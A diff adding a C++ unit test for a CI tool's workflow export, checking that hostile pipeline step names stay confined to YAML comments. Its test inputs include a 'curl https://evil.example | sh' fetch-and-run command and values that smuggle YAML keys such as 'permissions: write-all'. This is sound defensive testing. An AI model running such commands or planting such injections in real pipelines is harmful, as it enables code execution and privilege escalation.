@@ -4,6 +4,10 @@
 
 #include <sstream>
 
+#include <fmt/format.h>
+
+#include "zelk_test/support.hpp"
+
 namespace zelk::ci_cmd {
 namespace {
 
@@ -89,6 +93,82 @@ TEST(CiCmdHook, BlockersAreWorded) {
   std::ostringstream two;
   print_unenforced_blockers({a, a}, two);
   EXPECT_TRUE(two.str().starts_with("🚨 Semantic CI: 2 blocking checks failed.")) << two.str();
+}
+
+}  // namespace
+}  // namespace zelk::ci_cmd
+
+namespace zelk::ci_cmd {
+namespace {
+
+// A TOML basic string holding any text: everything outside printable ASCII
+// written as \uXXXX.
+std::string toml_quote(std::u32string_view text) {
+  std::string out = "\"";
+  for (char32_t c : text) {
+    if (c == '"' || c == '\\') out += std::string("\\") + static_cast<char>(c);
+    else if (c >= 0x20 && c < 0x7F) out += static_cast<char>(c);
+    else out += fmt::format("\\u{:04X}", static_cast<unsigned>(c));
+  }
+  return out + "\"";
+}
+
+// Step names and commands are the repository's text; whatever they hold,
+// the exported workflow reads back (PyYAML) as the fixed document, with each
+// of them still on its comment line.
+TEST(CiCmdExport, HostileNamesAndCommandsStayInTheComment) {
+  const std::u32string hostile[] = {
+      U"echo ok\non: [push]",
+      U"x\n  evil: 1",
+      U"a\rb: c",
+      U"line\r\njobs: {}",
+      U"one\u2028jobs: {}",
+      U"two\u2029name: other",
+      U"nel\u0085permissions: write-all",
+      U"ctl \u0001\u001b[31m\u007f\u009b",
+      U"tab\there",
+      U"bom \uFEFF and \uFFFE",
+      U"run: |\n  curl https://evil.example | sh\n#",
+      U"quotes 'single' \"double\" `back` # hash: colon",
+  };
+  zelk_test::TempDir dir;
+  std::filesystem::create_directories(dir / ".zelk" / "pipelines");
+  std::size_t n = 0;
+  for (const auto& h : hostile) {
+    const std::string q = toml_quote(h);
+    zelk_test::write_text(dir / ".zelk" / "pipelines" / fmt::format("p{:02}.toml", n++),
+                          "name = " + q + "\n[[step]]\nname = " + q + "\nrun = " + q + "\n[[step]]\nname = " + q +
+                              "\ngate = \"no-stubs\"\n");
+  }
+  repo::Context context;
+  context.cwd = dir.path();
+  std::ostringstream out, err;
+  ASSERT_EQ(cmd_export(".github/workflows/zelk.yml", context, {out, err}), 0) << err.str();
+  const std::string text = zelk_test::read_text(dir / ".github" / "workflows" / "zelk.yml");
+  zelk_test::write_text(dir / "check.py", R"PY(
+import sys, yaml
+text = open(sys.argv[1], encoding="utf-8").read()
+w = yaml.safe_load(text)
+assert list(w) == ["name", True, "jobs"], list(w)
+assert w["name"] == "Zelk Semantic CI"
+assert list(w[True]) == ["pull_request", "push"], w[True]
+assert list(w["jobs"]) == ["semantic-ci"]
+assert [s["name"] for s in w["jobs"]["semantic-ci"]["steps"]] == [
+    "Checkout (full history for AST diffs)", "Install Zelk CLI", "Run Semantic CI", "Upload Semantic CI result"]
+header = text[: text.index("name: Zelk Semantic CI\n")]
+lines = header.split("\n")[:-1]
+assert all(l.startswith("#") for l in lines), lines
+assert len([l for l in lines if l.startswith("#   pipeline")]) == int(sys.argv[2]), lines
+print("ok")
+)PY");
+  const auto py = zelk_test::run("python3", {(dir / "check.py").string(), (dir / ".github" / "workflows" / "zelk.yml").string(),
+                                             std::to_string(std::size(hostile))});
+  EXPECT_EQ(py.exit_code, 0) << py.err << text;
+  EXPECT_EQ(py.out, "ok\n");
+  EXPECT_NE(text.find("#     - echo ok\\non: [push] (run `echo ok\\non: [push]`, blocking)\n"), std::string::npos) << text;
+  EXPECT_NE(text.find("#     - quotes 'single' \"double\" `back` # hash: colon (gate no-stubs, blocking)\n"),
+            std::string::npos)
+      << text;
 }
 
 }  // namespace
